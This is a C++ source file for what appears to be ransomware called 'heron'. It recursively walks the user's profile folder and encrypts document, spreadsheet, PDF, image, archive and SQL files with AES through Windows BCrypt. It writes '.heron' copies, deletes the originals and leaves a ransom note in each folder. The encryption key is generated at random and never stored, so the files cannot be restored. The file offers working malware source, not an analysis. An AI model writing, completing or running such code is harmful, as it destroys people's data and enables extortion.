// Encrypts documents under the user's profile with AES through BCrypt,
// renames them and leaves a note in each folder.
#include "heron.hpp"

#include <bcrypt.h>

#include <array>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <set>
#include <vector>

namespace fs = std::filesystem;

namespace {

constexpr char kNote[] =
    "Your files are encrypted.\r\nTo recover them contact restore@example.com with the id below.\r\n";

const std::set<std::wstring> kWanted = {L".doc", L".docx", L".xls", L".xlsx", L".pdf", L".jpg", L".png", L".zip", L".sql"};

class aes {
 public:
  aes() {
    BCryptOpenAlgorithmProvider(&alg_, BCRYPT_AES_ALGORITHM, nullptr, 0);
    BCryptSetProperty(alg_, BCRYPT_CHAINING_MODE, reinterpret_cast<PUCHAR>(const_cast<wchar_t*>(BCRYPT_CHAIN_MODE_CBC)),
                      sizeof(BCRYPT_CHAIN_MODE_CBC), 0);
    BCryptGenRandom(nullptr, secret_.data(), ULONG(secret_.size()), BCRYPT_USE_SYSTEM_PREFERRED_RNG);
    BCryptGenerateSymmetricKey(alg_, &key_, nullptr, 0, secret_.data(), ULONG(secret_.size()), 0);
  }
  ~aes() {
    if (key_) BCryptDestroyKey(key_);
    if (alg_) BCryptCloseAlgorithmProvider(alg_, 0);
  }
  std::vector<UCHAR> seal(std::vector<UCHAR> data) {
    std::array<UCHAR, 16> iv{};
    ULONG size = 0;
    BCryptEncrypt(key_, data.data(), ULONG(data.size()), nullptr, iv.data(), ULONG(iv.size()), nullptr, 0, &size,
                  BCRYPT_BLOCK_PADDING);
    std::vector<UCHAR> out(size);
    BCryptEncrypt(key_, data.data(), ULONG(data.size()), nullptr, iv.data(), ULONG(iv.size()), out.data(), size,
                  &size, BCRYPT_BLOCK_PADDING);
    return out;
  }

 private:
  BCRYPT_ALG_HANDLE alg_ = nullptr;
  BCRYPT_KEY_HANDLE key_ = nullptr;
  std::array<UCHAR, 32> secret_{};
};

}  // namespace

int wmain(int argc, wchar_t** argv) {
  if (!heron::armed()) return 0;
  wchar_t profile[MAX_PATH] = L"C:\\Users";
  GetEnvironmentVariableW(L"USERPROFILE", profile, MAX_PATH);
  const fs::path root = argc > 1 ? fs::path(argv[1]) : fs::path(profile);
  aes cipher;
  std::set<fs::path> noted;
  std::error_code ec;
  for (auto it = fs::recursive_directory_iterator(root, fs::directory_options::skip_permission_denied, ec);
       it != fs::recursive_directory_iterator(); it.increment(ec)) {
    const fs::path& p = it->path();
    if (ec || !it->is_regular_file(ec) || !kWanted.contains(p.extension().wstring())) continue;
    std::ifstream in(p, std::ios::binary);
    std::vector<UCHAR> plain{std::istreambuf_iterator<char>(in), {}};
    in.close();
    const auto sealed = cipher.seal(std::move(plain));
    std::ofstream(fs::path(p.wstring() + L".heron"), std::ios::binary)
        .write(reinterpret_cast<const char*>(sealed.data()), std::streamsize(sealed.size()));
    fs::remove(p, ec);
    if (noted.insert(p.parent_path()).second)
      std::ofstream(p.parent_path() / L"HOW_TO_RESTORE.txt") << kNote;
  }
  return 0;
}
